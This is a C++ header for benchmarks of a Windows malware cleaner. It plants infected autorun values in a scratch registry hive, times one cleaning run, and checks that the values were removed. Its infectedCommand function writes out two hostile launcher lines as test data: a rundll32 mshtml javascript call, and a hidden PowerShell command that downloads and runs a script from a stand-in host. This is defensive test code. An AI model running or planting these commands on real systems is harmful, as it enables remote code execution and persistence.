#pragma once
// What the cleaning benchmarks share: a scratch user hive whose Run key
// holds infected autorun values, each a distinct string the cleaner
// removes, one cleaning of it as a run makes it, and the clock and
// statistics they report with.
#include "archive/Zipper.h"
#include "cleaner/RunSinks.h"
#include "cleaner/composition/DrevanixCleaner.h"
#include "platform/system/SystemFacts.h"
#include "registry/RawRegistry.h"
#include "report/RunReport.h"
#include "support/TempDir.h"

#include <windows.h>

#include <algorithm>
#include <cstdint>
#include <cstdio>
#include <string>
#include <vector>

namespace benchplant {

const wchar_t runSubpath[] = L"Software\\Microsoft\\Windows\\CurrentVersion\\Run";

inline double seconds()
{
    LARGE_INTEGER now, frequency;
    QueryPerformanceCounter(&now);
    QueryPerformanceFrequency(&frequency);
    return static_cast<double>(now.QuadPart) / static_cast<double>(frequency.QuadPart);
}

inline double median(std::vector<double> times)
{
    std::sort(times.begin(), times.end());
    const size_t n = times.size();
    if (n == 0) return 0;
    return n % 2 ? times[n / 2] : (times[n / 2 - 1] + times[n / 2]) / 2;
}

// Two command lines the autorun check removes; the number keeps each one
// distinct (its own archive entry) without changing what it matches.
inline std::wstring infectedCommand(int n)
{
    const std::wstring number = std::to_wstring(n);
    if (n % 2 == 0)
        return L"rundll32.exe javascript:\"\\..\\mshtml,RunHTMLApplication \";document.write(" + number +
               L");close();";
    return L"cmd.exe /c start /min powershell -nop -w hidden -c \"IEX (New-Object Net.WebClient)"
           L".DownloadString('http://update.example.net/" +
           number + L".ps1')\"";
}

inline std::wstring valueName(int n) { return L"Updater" + std::to_wstring(n); }

// A hive name under \Registry\User that nothing else uses. It does not start
// with "S", so the profile lookup of the startup-folder scan passes it by.
inline std::wstring scratchHiveName()
{
    for (unsigned n = GetCurrentProcessId();; ++n) {
        const std::wstring name = L"DrevanixBench-" + std::to_wstring(n);
        if (!raw::exists(L"\\Registry\\User\\" + name)) return name;
    }
}

// Writes `count` infected values into the Run key (created when missing).
inline bool plant(const std::wstring& runKey, int count)
{
    raw::Key key;
    if (raw::createPath(key, runKey, 0) < 0) return false;
    for (int n = 0; n < count; ++n) {
        const raw::Bytes data = raw::sz(infectedCommand(n));
        const std::wstring text = valueName(n);  // outlives the counted string that points into it
        UNICODE_STRING name = raw::counted(text);
        if (ZwSetValueKey(key.handle, &name, 0, regSz, const_cast<uint8_t*>(data.data()),
                          static_cast<ULONG>(data.size())) < 0)
            return false;
    }
    return true;
}

inline size_t valuesLeft(const std::wstring& runKey)
{
    raw::Key key;
    if (raw::open(key, nullptr, runKey, raw::keyRead) < 0) return 0;
    return raw::values(key.handle).size();
}

// The machine's undo journal key that a cleaning with a journal makes when
// there is none: a benchmark that made it takes it away again, so that the
// prefix it ran in is left as it found it.
class MachineSecretLeftAsFound {
public:
    MachineSecretLeftAsFound() : existed_(raw::exists(path())) {}
    ~MachineSecretLeftAsFound()
    {
        if (!existed_) raw::deleteTree(path(), 0);
    }
    MachineSecretLeftAsFound(const MachineSecretLeftAsFound&) = delete;
    MachineSecretLeftAsFound& operator=(const MachineSecretLeftAsFound&) = delete;

private:
    static std::wstring path() { return L"\\Registry\\Machine\\SOFTWARE\\DrevanixCleaner"; }
    bool existed_;
};

inline uint64_t fileSize(const std::wstring& path)
{
    WIN32_FILE_ATTRIBUTE_DATA data;
    if (!GetFileAttributesExW(path.c_str(), GetFileExInfoStandard, &data)) return 0;
    return (static_cast<uint64_t>(data.nFileSizeHigh) << 32) | data.nFileSizeLow;
}

struct CleaningRun {
    bool ok = false;  // nothing planted is left (and a journal was written when one was kept)
    double time = 0;  // DrevanixCleaner::clean() and the archive's end
    int code = 0;
    uint64_t journalBytes = 0;
};

// One cleaning with a fresh log and quarantine archive in `dir` (appended
// to and finished, as a run does) and, `withJournal`, its undo journal;
// they are deleted afterwards.
inline CleaningRun cleanOnce(const TempDir& dir, const std::wstring& runKey, int index, bool withJournal,
                             const SystemFacts& facts)
{
    CleaningRun result;
    const std::wstring base = dir / (L"run" + std::to_wstring(index));
    const std::wstring logPath = base + L".log", archivePath = base + L".zip", journalPath = base + L".undo";
    ConsoleHandler console;
    LogFile log;
    utils::Zipper archive;
    report::RunReport report;
    report.archiveFile = archivePath;
    RunSinks sinks{console, log, archive, report};
    if (!log.open(logPath) || !archive.open(archivePath, false, kArchivePassword)) {
        std::printf("cannot create the log or archive in %ls\n", dir.path().c_str());
        return result;
    }
    bool finished = false;
    {
        DrevanixCleaner cleaner(sinks, facts);
        if (withJournal) cleaner.undoJournalPath = journalPath;
        const double start = seconds();
        result.code = cleaner.clean(nullptr);
        finished = archive.finish();
        result.time = seconds() - start;
    }
    log.close();
    result.journalBytes = fileSize(journalPath);
    const size_t left = valuesLeft(runKey);
    result.ok = finished && left == 0 && (!withJournal || result.journalBytes > 0);
    if (!finished) std::printf("the archive could not be finished\n");
    if (left != 0) std::printf("the cleaning left %u of the planted values\n", static_cast<unsigned>(left));
    if (withJournal && result.journalBytes == 0) std::printf("the cleaning wrote no journal\n");
    DeleteFileW(logPath.c_str());
    DeleteFileW(archivePath.c_str());
    DeleteFileW(journalPath.c_str());
    return result;
}

}  // namespace benchplant
